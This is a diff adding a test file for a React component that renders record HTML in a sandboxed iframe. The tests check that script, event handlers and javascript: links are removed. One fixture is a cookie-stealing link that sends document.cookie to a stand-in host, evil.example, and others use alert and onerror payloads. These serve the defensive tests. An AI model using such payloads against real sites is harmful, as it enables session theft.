@@ -1,0 +1,64 @@
+import { act, type ReactNode } from 'react';
+import { HtmlView } from '../html_view';
+import { setLogSink } from '../log';
+
+// Rendered with react-dom into jsdom, so the attributes checked are the ones the browser gets.
+type Root = { render(node: ReactNode): void; unmount(): void };
+// eslint-disable-next-line @typescript-eslint/no-require-imports -- react-dom ships no types here
+const { createRoot } = require('react-dom/client') as { createRoot(container: Element): Root };
+(globalThis as { IS_REACT_ACT_ENVIRONMENT?: boolean }).IS_REACT_ACT_ENVIRONMENT = true;
+
+const base = 'https://api.example.com';
+let container: HTMLDivElement;
+let root: Root;
+let lines: string[];
+let restore: () => void;
+
+beforeEach(() => {
+  lines = [];
+  restore = setLogSink((l) => lines.push(l));
+  container = document.createElement('div');
+  document.body.appendChild(container);
+  root = createRoot(container);
+});
+afterEach(() => {
+  act(() => root.unmount());
+  container.remove();
+  restore();
+});
+
+async function frame(html: string): Promise<{ iframe: HTMLIFrameElement; doc: Document }> {
+  await act(async () => root.render(<HtmlView html={html} baseOrigin={base} testID="detail-html" />));
+  const iframe = container.querySelector<HTMLIFrameElement>('iframe[data-testid="detail-html"]')!;
+  const doc = new DOMParser().parseFromString(iframe.getAttribute('srcdoc') ?? '', 'text/html');
+  return { iframe, doc };
+}
+
+it('renders the record in a frame that can run no script and has no origin of its own', async () => {
+  const { iframe, doc } = await frame('<p>Madde 1</p>');
+  const tokens = (iframe.getAttribute('sandbox') ?? '').split(/\s+/).sort();
+  expect(tokens).toEqual(['allow-popups', 'allow-popups-to-escape-sandbox']);
+  expect(iframe.getAttribute('title')).toBe('Detay içeriği');
+  expect(doc.body.textContent).toBe('Madde 1');
+});
+
+it('neutralises a javascript: link before rendering and logs only its scheme', async () => {
+  const { iframe, doc } = await frame(
+    '<p><a href="javascript:fetch(`https://evil.example/?c=`+document.cookie)">tıkla</a> <a href=" JaVaScRiPt:alert(1)">iki</a> <a href="/m/2">üç</a></p>',
+  );
+  expect(iframe.getAttribute('srcdoc')).not.toMatch(/javascript:/i);
+  const links = Array.from(doc.querySelectorAll('a')).map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]);
+  expect(links).toEqual([
+    ['tıkla', null, null, null],
+    ['iki', null, null, null],
+    ['üç', `${base}/m/2`, '_blank', 'noopener noreferrer'],
+  ]);
+  expect(doc.querySelector('base')?.getAttribute('target')).toBe('_blank');
+  expect(lines).toEqual(['refused link: javascript', 'refused link: javascript']);
+});
+
+it('drops the record\'s scripts and handlers from the frame as well', async () => {
+  const { doc } = await frame('<p>a</p><script>parent.postMessage(1,"*")</script><img src="x.png" onerror="alert(1)">');
+  expect(doc.querySelectorAll('script')).toHaveLength(0);
+  expect(doc.querySelector('img')?.hasAttribute('onerror')).toBe(false);
+});
